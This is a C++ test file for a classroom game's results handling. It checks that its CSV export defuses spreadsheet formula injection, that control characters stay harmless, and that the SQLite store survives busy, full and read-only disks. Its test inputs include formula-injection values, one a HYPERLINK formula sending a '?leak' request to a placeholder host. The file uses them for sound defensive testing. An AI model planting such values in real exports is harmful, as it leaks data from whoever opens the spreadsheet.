// SPDX-License-Identifier: GPL-3.0-or-later
// This computer's side of the results: the CSV export read back by a real spreadsheet
// program, and the SQLite database on a disk that is busy, full or read-only.
#include "classroom/classlist.h"
#include "classroom/gamerecord.h"
#include "classroom/progress.h"
#include "classroom/resultsservice.h"
#include "classroom/resultstore.h"

#include "support/fixtures.h"

#include <QFileInfo>
#include <QCoreApplication>
#include <QDir>
#include <QProcess>
#include <QSignalSpy>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTest>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

namespace {

// The cells of `csv` as Gnumeric reads them: for each, whether it holds a formula and
// the text it shows. Read from ssconvert's own file format, in which a formula's cell
// has no value type and a text's the type 60.
struct Cell {
    int row;
    int column;
    bool formula;
    QString text;
};
QList<Cell> cellsAsGnumericReadsThem(const QString& csv, const QString& folder)
{
    const QString converted = folder + QStringLiteral("/read.gnumeric");
    QProcess ssconvert;
    ssconvert.start(QStringLiteral("ssconvert"),
                    {QStringLiteral("--export-type=Gnumeric_XmlIO:sax"), csv, converted});
    EXPECT_TRUE(ssconvert.waitForFinished(60000)) << "ssconvert (Debian package gnumeric) did not run";
    EXPECT_EQ(ssconvert.exitCode(), 0) << ssconvert.readAllStandardError().toStdString();
    QProcess unzip;
    unzip.start(QStringLiteral("gzip"), {QStringLiteral("-dcf"), converted});
    unzip.waitForFinished(60000);
    const QString xml = QString::fromUtf8(unzip.readAllStandardOutput());
    QList<Cell> cells;
    static const QRegularExpression cell(QStringLiteral(
        R"re(<gnm:Cell Row="(\d+)" Col="(\d+)"( ValueType="(\d+)")?[^>]*>([^<]*)</gnm:Cell>)re"));
    for (auto it = cell.globalMatch(xml); it.hasNext();) {
        const auto match = it.next();
        QString text = match.captured(5);
        text.replace(QStringLiteral("&quot;"), QStringLiteral("\""))
            .replace(QStringLiteral("&lt;"), QStringLiteral("<"))
            .replace(QStringLiteral("&gt;"), QStringLiteral(">"))
            .replace(QStringLiteral("&#9;"), QStringLiteral("\t"))
            .replace(QStringLiteral("&#13;"), QStringLiteral("\r"))
            .replace(QStringLiteral("&amp;"), QStringLiteral("&"));
        cells.append(
            {match.captured(1).toInt(), match.captured(2).toInt(), match.captured(4).isEmpty(), text});
    }
    return cells;
}

TEST(CsvExport, ASpreadsheetFindsTextNeverAFormula)
{
    const QStringList names = {
        QStringLiteral("=1+2"),      QStringLiteral("=HYPERLINK(\"http://example.org/?leak\",\"Anna\")"),
        QStringLiteral("+1+2"),      QStringLiteral("-1+2"),
        QStringLiteral("@SUM(1,2)"), QStringLiteral("Ada, \"A\""),
        QStringLiteral("Bo=1+2"),
    };
    classroom::Progress progress;
    for (const QString& name : names) {
        classroom::ChildFigures child;
        child.childId = name;
        child.childName = name;
        child.words.append({QStringLiteral("=CANE()"), 2, 1, 3, 4.5});
        progress.children.append(child);
    }
    QTemporaryDir folder;
    const QString csv = folder.filePath(QStringLiteral("export.csv"));
    testing_support::writeFile(csv, classroom::progressCsv(progress, QStringLiteral("-")).toStdString());
    const QList<Cell> cells = cellsAsGnumericReadsThem(csv, folder.path());
    QHash<std::pair<int, int>, Cell> at;
    for (const Cell& cell : cells)
        at.insert({cell.row, cell.column}, cell);
    for (int i = 0; i < names.size(); ++i) {
        SCOPED_TRACE(names[i].toStdString());
        const Cell name = at.value({i + 1, 0}, Cell{0, 0, true, {}});
        EXPECT_FALSE(name.formula) << name.text.toStdString();
        // The name itself, whole, to the eye; the apostrophe is the spreadsheet's sign of text.
        EXPECT_TRUE(name.text == names[i] || name.text == QLatin1Char('\'') + names[i])
            << name.text.toStdString();
        const Cell word = at.value({i + 1, 1}, Cell{0, 0, true, {}});
        EXPECT_FALSE(word.formula);
        EXPECT_EQ(word.text, QStringLiteral("=CANE()"));
        // The figures stay numbers.
        EXPECT_EQ(at.value({i + 1, 2}).text, QStringLiteral("2"));
    }
    // A tab or a CR cannot be in a name or a word (their checks refuse control
    // characters), and a tab in the file would make Gnumeric read it as tab-separated:
    // these by the bytes written.
    EXPECT_EQ(classroom::csvField(QStringLiteral("=1+2")), QByteArray("\"'=1+2\""));
    EXPECT_EQ(classroom::csvField(QStringLiteral("\t=1+2")), QByteArray("\"'\t=1+2\""));
    EXPECT_EQ(classroom::csvField(QStringLiteral("\r=1+2")), QByteArray("\"'\r=1+2\""));
    EXPECT_EQ(classroom::csvField(QStringLiteral("Ada")), QByteArray("Ada"));
}

// A name or word from the server may hold any control character: one in the file made
// Gnumeric refuse it whole ("Unsupported file format"), every child's figures with it.
TEST(CsvExport, AControlCharacterInANameLeavesTheFileReadable)
{
    const QStringList names = {
        QStringLiteral("A\u0001da"), QStringLiteral("\u001b[31mBo"), QStringLiteral("Ci\u0007"),
        QStringLiteral("De\u007f"),  QStringLiteral("E\u0085va"),    QStringLiteral("Fa\u009b1m"),
    };
    classroom::Progress progress;
    for (const QString& name : names) {
        classroom::ChildFigures child;
        child.childId = name;
        child.childName = name;
        child.words.append({name + QStringLiteral("CANE"), 2, 1, 3, 4.5});
        progress.children.append(child);
    }
    QTemporaryDir folder;
    const QString csv = folder.filePath(QStringLiteral("export.csv"));
    testing_support::writeFile(csv, classroom::progressCsv(progress, QStringLiteral("-")).toStdString());
    const QList<Cell> cells = cellsAsGnumericReadsThem(csv, folder.path());
    QHash<std::pair<int, int>, QString> at;
    for (const Cell& cell : cells)
        at.insert({cell.row, cell.column}, cell.text);
    for (int i = 0; i < names.size(); ++i) {
        QString shown = names[i];
        for (QChar& c : shown)
            if (c.category() == QChar::Other_Control)
                c = QChar::ReplacementCharacter;
        EXPECT_EQ(at.value({i + 1, 0}), shown) << i;
        EXPECT_EQ(at.value({i + 1, 1}), shown + QStringLiteral("CANE")) << i;
        EXPECT_EQ(at.value({i + 1, 2}), QStringLiteral("2")) << i;
    }
}

using classroom::ResultStore;
using classroom::StoreError;

classroom::GameRecord finishedGame(const QString& childId, const QString& name)
{
    std::array<QString, classroom::kSlots> words;
    for (int k = 0; k < classroom::kSlots; ++k)
        words[static_cast<std::size_t>(k)] = QStringLiteral("PAROLA%1").arg(k + 1);
    classroom::GameRecorder recorder;
    const QDateTime start = QDateTime::currentDateTimeUtc();
    recorder.start(words, childId, name, QStringLiteral("pc"), start);
    for (int row = 1; row <= classroom::kSlots; ++row)
        recorder.drop(row, true, start.addSecs(row));
    return recorder.record();
}

// What faultyresults printed, by its first word.
QMultiHash<QString, QString> linesOf(const QByteArray& output)
{
    QMultiHash<QString, QString> lines;
    for (const QByteArray& line : output.split('\n')) {
        const QString text = QString::fromUtf8(line);
        const qsizetype space = text.indexOf(QLatin1Char(' '));
        if (space > 0)
            lines.insert(text.left(space), text.mid(space + 1));
    }
    return lines;
}

QByteArray run(const QString& program, const QStringList& arguments, int* exitCode = nullptr)
{
    QProcess process;
    process.setProcessChannelMode(QProcess::ForwardedErrorChannel);
    process.start(program, arguments);
    EXPECT_TRUE(process.waitForFinished(90000)) << program.toStdString();
    if (exitCode)
        *exitCode = process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
    return process.readAllStandardOutput();
}

// Another program holds the database (a write lock it keeps): the opening waits for
// it within its bound, then says so; nothing is set aside; the game keeps the game
// and writes it once the other lets go.
TEST(LocalResults, ABusyDatabaseIsWaitedForThenSaidAndWrittenLater)
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("results.sqlite"));
    {
        ResultStore store = ResultStore::openLocal(path);
    }
    const QByteArray before = testing_support::readNativeFile(path);
    auto holder = std::make_unique<QSqlDatabase>(
        QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("holder")));
    holder->setDatabaseName(path);
    ASSERT_TRUE(holder->open());
    for (const char* statement :
         {"PRAGMA locking_mode=EXCLUSIVE", "BEGIN EXCLUSIVE", "SELECT COUNT(*) FROM tessellino_games"})
        ASSERT_TRUE(QSqlQuery(*holder).exec(QString::fromLatin1(statement))) << statement;

    try {
        ResultStore store = ResultStore::openLocal(path, nullptr, 300);
        ADD_FAILURE() << "opened a database another program holds";
    } catch (const StoreError& error) {
        EXPECT_EQ(error.cause(), StoreError::Cause::Busy) << error.message().toStdString();
        EXPECT_TRUE(error.message().contains(QStringLiteral("another program")))
            << error.message().toStdString();
    }
    EXPECT_TRUE(ResultStore::setAside(path).isEmpty());
    EXPECT_EQ(testing_support::readNativeFile(path), before);
    EXPECT_TRUE(ResultStore::recordingProblem(path, 300).contains(QStringLiteral("another program holds")));

    classroom::ResultsSettings settings;
    settings.localPath = path;
    settings.retryMilliseconds = 100;
    settings.busyMilliseconds = 300;
    classroom::ResultsService service(settings);
    QSignalSpy problems(&service, &classroom::ResultsService::problem);
    QSignalSpy written(&service, &classroom::ResultsService::written);
    QSignalSpy caughtUp(&service, &classroom::ResultsService::caughtUp);
    const classroom::GameRecord game = finishedGame({}, {});
    service.record(game, false);
    EXPECT_TRUE(QTest::qWaitFor([&] { return !problems.isEmpty(); }, 20000));
    EXPECT_TRUE(written.isEmpty());
    // The other program lets go.
    ASSERT_TRUE(QSqlQuery(*holder).exec(QStringLiteral("COMMIT")));
    holder->close();
    holder.reset();
    QSqlDatabase::removeDatabase(QStringLiteral("holder"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return !caughtUp.isEmpty(); }, 20000));
    ASSERT_EQ(written.size(), 1);
    EXPECT_EQ(written[0][0].toString(), game.id);
    service.flush();
    ResultStore store = ResultStore::openLocal(path);
    EXPECT_EQ(store.readGame(game.id), game);
}

// A full disk: a small file system of the test's own, in a mount namespace of its own
// (as an ordinary user, a user namespace too), full before the game starts.
TEST(LocalResults, AFullDiskIsSaidAndTheGamesAreWrittenOnceThereIsRoom)
{
    QTemporaryDir folder;
    const QString mountPoint = folder.filePath(QStringLiteral("disk"));
    ASSERT_TRUE(QDir().mkpath(mountPoint));
    const QString script = QStringLiteral(
        R"(mount -t tmpfs -o size=256k tmpfs "$1" || exit 90
head -c 10M /dev/zero > "$1/filler" 2>/dev/null
"$2" check "$1/results.sqlite"
"$2" record "$1/results.sqlite" 3 "$1/filler")");
    QStringList arguments{::geteuid() == 0 ? QStringLiteral("-m") : QStringLiteral("-rm"),
                          QStringLiteral("sh"),
                          QStringLiteral("-c"),
                          script,
                          QStringLiteral("sh"),
                          mountPoint,
                          QStringLiteral(FAULTY_RESULTS)};
    int exitCode = 0;
    const QByteArray output = run(QStringLiteral("unshare"), arguments, &exitCode);
    if (exitCode == 90 || (exitCode == 1 && output.isEmpty()))
        GTEST_SKIP() << "this machine lets no test mount a file system of its own (unshare -m)";
    EXPECT_EQ(exitCode, 0) << output.toStdString();
    const auto lines = linesOf(output);
    EXPECT_TRUE(lines.value(QStringLiteral("check")).contains(QStringLiteral("is full")))
        << output.toStdString();
    EXPECT_TRUE(lines.value(QStringLiteral("problem")).contains(QStringLiteral("the disk is full")))
        << output.toStdString();
    EXPECT_EQ(lines.values(QStringLiteral("written")).size(), 3) << output.toStdString();
    EXPECT_EQ(lines.value(QStringLiteral("games")), QStringLiteral("3")) << output.toStdString();
}

// A database and folder that cannot be written, as an ordinary user (nobody when the
// tests run as root): said, kept as it is, nothing set aside.
TEST(LocalResults, ADatabaseThatCannotBeWrittenIsSaidAndKeptAsItIs)
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("results.sqlite"));
    {
        ResultStore store = ResultStore::openLocal(path);
        store.writeGame(finishedGame({}, {}), false);
    }
    const QByteArray before = testing_support::readNativeFile(path);
    const bool root = ::geteuid() == 0;
    ASSERT_EQ(::chmod(path.toLocal8Bit().constData(), 0444), 0);
    ASSERT_EQ(::chmod(folder.path().toLocal8Bit().constData(), 0555), 0);
    const auto faulty = [&](const QStringList& arguments) {
        return root ? run(QStringLiteral("runuser"),
                          QStringList{QStringLiteral("-u"), QStringLiteral("nobody"), QStringLiteral("--"),
                                      QStringLiteral(FAULTY_RESULTS)} +
                              arguments)
                    : run(QStringLiteral(FAULTY_RESULTS), arguments);
    };
    const auto check = linesOf(faulty({QStringLiteral("check"), path}));
    EXPECT_TRUE(check.value(QStringLiteral("check")).contains(QStringLiteral("cannot be written")));
    const QByteArray output = faulty({QStringLiteral("record"), path, QStringLiteral("2")});
    const auto lines = linesOf(output);
    EXPECT_TRUE(lines.value(QStringLiteral("problem")).contains(QStringLiteral("cannot be written")))
        << output.toStdString();
    EXPECT_TRUE(lines.values(QStringLiteral("written")).isEmpty());
    ::chmod(folder.path().toLocal8Bit().constData(), 0755);
    EXPECT_EQ(testing_support::readNativeFile(path), before);
    EXPECT_EQ(testing_support::entriesIn(folder.path()), QStringList{QStringLiteral("results.sqlite")});
}

// A computer that has recorded nothing yet has no folder of the results: the first
// writing makes it, so that is no problem; a folder that cannot be made still is one.
// As an ordinary user (nobody when the tests run as root), as the manager asks.
TEST(LocalResults, AFolderNotMadeYetIsNoProblemUnlessItCannotBeMade)
{
    struct Case {
        const char* below;
        bool writable;
        bool problem;
    };
    const Case cases[] = {
        {"tessellino/results.sqlite", true, false},
        {"share/tessellino/results.sqlite", true, false},
        {"results.sqlite", true, false},
        {"tessellino/results.sqlite", false, true},
        {"share/tessellino/results.sqlite", false, true},
    };
    for (const Case& c : cases) {
        QTemporaryDir home;
        ASSERT_EQ(::chmod(home.path().toLocal8Bit().constData(), c.writable ? 0777 : 0555), 0);
        const QString path = home.filePath(QString::fromLatin1(c.below));
        const QStringList arguments{QStringLiteral("check"), path};
        const auto check =
            linesOf(::geteuid() == 0 ? run(QStringLiteral("runuser"),
                                           QStringList{QStringLiteral("-u"), QStringLiteral("nobody"),
                                                       QStringLiteral("--"), QStringLiteral(FAULTY_RESULTS)} +
                                               arguments)
                                     : run(QStringLiteral(FAULTY_RESULTS), arguments));
        EXPECT_EQ(check.value(QStringLiteral("check")).contains(QStringLiteral("cannot be written")),
                  c.problem)
            << c.below << (c.writable ? " in a writable folder: " : " in a read-only folder: ")
            << check.value(QStringLiteral("check")).toStdString();
        ::chmod(home.path().toLocal8Bit().constData(), 0755);
    }
}

// After Forget no byte of the database's files (the file, its log, its index) holds
// the child's name: the file is rewritten and the log emptied.
TEST(LocalResults, AfterForgetNoFileOfTheDatabaseHoldsTheName)
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("results.sqlite"));
    const QString zeb = QStringLiteral("0f5b2a44-6c1e-4b1d-8f0a-2e9c4d7a1b09");
    const QByteArray name = "Zebedeo";
    ResultStore store = ResultStore::openLocal(path);
    // Enough games that the child's rows fill pages of their own, among another's.
    for (int n = 0; n < 60; ++n) {
        store.writeGame(finishedGame(zeb, QString::fromLatin1(name)), n % 3 == 0);
        store.writeGame(finishedGame(classroom::newChildId(), QStringLiteral("Ada")), false);
    }
    const auto holdsName = [&] {
        QStringList found;
        for (const QString& suffix : {QString(), QStringLiteral("-wal"), QStringLiteral("-shm")})
            if (testing_support::readNativeFile(path + suffix).contains(name))
                found.append(QFileInfo(path + suffix).fileName());
        return found;
    };
    ASSERT_FALSE(holdsName().isEmpty());
    store.forgetChild(zeb);
    EXPECT_EQ(holdsName(), QStringList{});
    EXPECT_EQ(store.gameCount(), 60);
    EXPECT_TRUE(testing_support::readNativeFile(path).contains("Ada"));
}

// With a server named, the service used to wait in its constructor (the game's window
// thread) until the database was open: a database held by another program held up the
// window for the whole busy timeout, and the opening then failed.
TEST(LocalResults, ABusyDatabaseNeverHoldsUpTheGamesWindow)
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("results.sqlite"));
    {
        ResultStore store = ResultStore::openLocal(path);
    }
    auto holder = std::make_unique<QSqlDatabase>(
        QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("window-holder")));
    holder->setDatabaseName(path);
    ASSERT_TRUE(holder->open());
    for (const char* statement :
         {"PRAGMA locking_mode=EXCLUSIVE", "BEGIN EXCLUSIVE", "SELECT COUNT(*) FROM tessellino_games"})
        ASSERT_TRUE(QSqlQuery(*holder).exec(QString::fromLatin1(statement))) << statement;
    classroom::ResultsSettings settings;
    settings.localPath = path;
    // A server nobody answers at: the sending fails, which is not what is looked at.
    auto parsed = classroom::parseServerAddress(QStringLiteral("postgresql://nobody@127.0.0.1:1/none"));
    ASSERT_TRUE(std::holds_alternative<classroom::ServerAddress>(parsed));
    settings.server = std::get<classroom::ServerAddress>(parsed);
    settings.busyMilliseconds = 30000;
    classroom::ResultsService service(settings);
    QSignalSpy problems(&service, &classroom::ResultsService::problem);
    QSignalSpy written(&service, &classroom::ResultsService::written);
    // Back from the constructor with the database still held: the other program lets
    // go now, and the opening, still waiting on its own thread, succeeds.
    ASSERT_TRUE(QSqlQuery(*holder).exec(QStringLiteral("COMMIT")));
    holder->close();
    holder.reset();
    QSqlDatabase::removeDatabase(QStringLiteral("window-holder"));
    const classroom::GameRecord game = finishedGame({}, {});
    service.record(game, false);
    EXPECT_TRUE(QTest::qWaitFor([&] { return !written.isEmpty(); }, 40000));
    service.flush();
    QCoreApplication::processEvents();
    for (const QList<QVariant>& problem : problems)
        EXPECT_FALSE(problem[0].toString().contains(QStringLiteral("cannot be used now")))
            << problem[0].toString().toStdString();
}

} // namespace
